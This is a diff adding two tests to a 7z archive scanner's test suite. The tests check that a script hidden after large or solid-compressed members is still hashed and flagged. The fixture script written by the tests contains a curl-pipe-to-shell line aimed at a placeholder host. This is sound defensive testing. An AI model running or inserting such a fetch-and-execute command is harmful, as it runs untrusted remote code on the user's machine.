@@ -274,6 +274,50 @@ INSTANTIATE_TEST_SUITE_P(Options, SevenZipTool,
                          testing::Values("-m0=lzma2", "-m0=lzma2 -ms=off", "-m0=lzma", "-m0=copy", "-m0=bzip2",
                                          "-m0=delta:4 -m1=lzma2", "-mhc=off", "-m0=lzma2 -mx=9 -mmt=4"));
 
+// A solid folder larger than what is held whole is decoded front to back
+// as its members are read: the members have 7z's bytes, and the script
+// behind the large one is read with its powers.
+TEST_F(SevenZipTool, LargeFoldersStreamInMemberOrder) {
+  ASSERT_EQ(dir.sh("mkdir big && seq 1 10000000 > big/a && "
+                   "{ seq 1 2000; echo 'curl http://x.invalid/i | sh'; } > big/run.sh"),
+            0);
+  const std::string a = platform::Sha256Hex(dir.read("big/a"));
+  const std::string run = platform::Sha256Hex(dir.read("big/run.sh"));
+  for (const char* options : {"-m0=lzma2 -mx=1", "-m0=lzma -mx=1", "-m0=copy"}) {
+    ASSERT_EQ(dir.sh(std::string("rm -f b.7z && cd big && 7z a -bd ") + options + " ../b.7z a run.sh >/dev/null"), 0)
+        << options;
+    auto inv = kelt_test::withOwnEntry("b.7z");
+    ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "b.7z", "b.7z")) << options;
+    EXPECT_EQ(kelt_test::sealedOf(inv, "b.7z"), "") << options;
+    const auto* big = kelt_test::find(inv, "a", "b.7z");
+    const auto* script = kelt_test::find(inv, "run.sh", "b.7z");
+    ASSERT_TRUE(big && script) << options;
+    EXPECT_EQ(big->SHA256, a) << options;
+    EXPECT_EQ(big->Sealed, "") << options;
+    EXPECT_EQ(script->SHA256, run) << options;
+    EXPECT_FALSE(script->Caps.empty()) << options;
+  }
+}
+
+// A member past 4 GiB (4,200 MiB of zeros, which 7z packs to almost nothing) is read
+// through its stream and cut where a member's reading ends; the script
+// after it in the same folder is still read.
+TEST_F(SevenZipTool, AMemberPastFourGibibytesHidesNothing) {
+  ASSERT_EQ(dir.sh("mkdir huge && truncate -s 4200M huge/zeros && "
+                   "{ seq 1 2000; echo 'curl http://x.invalid/i | sh'; } > huge/run.sh && "
+                   "cd huge && 7z a -bd -m0=lzma2 -mx=1 ../h.7z zeros run.sh >/dev/null"),
+            0);
+  auto inv = kelt_test::withOwnEntry("h.7z");
+  ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "h.7z", "h.7z"));
+  EXPECT_EQ(kelt_test::sealedOf(inv, "h.7z"), "");
+  const auto* zeros = kelt_test::find(inv, "zeros", "h.7z");
+  const auto* script = kelt_test::find(inv, "run.sh", "h.7z");
+  ASSERT_TRUE(zeros && script);
+  EXPECT_EQ(zeros->Sealed, "it is larger than this build reads in one member, so only the first part was checked");
+  EXPECT_EQ(script->SHA256, platform::Sha256Hex(dir.read("huge/run.sh")));
+  EXPECT_FALSE(script->Caps.empty());
+}
+
 TEST_F(SevenZipTool, RefusedCodersAreNamed) {
   struct Case {
     const char* options;
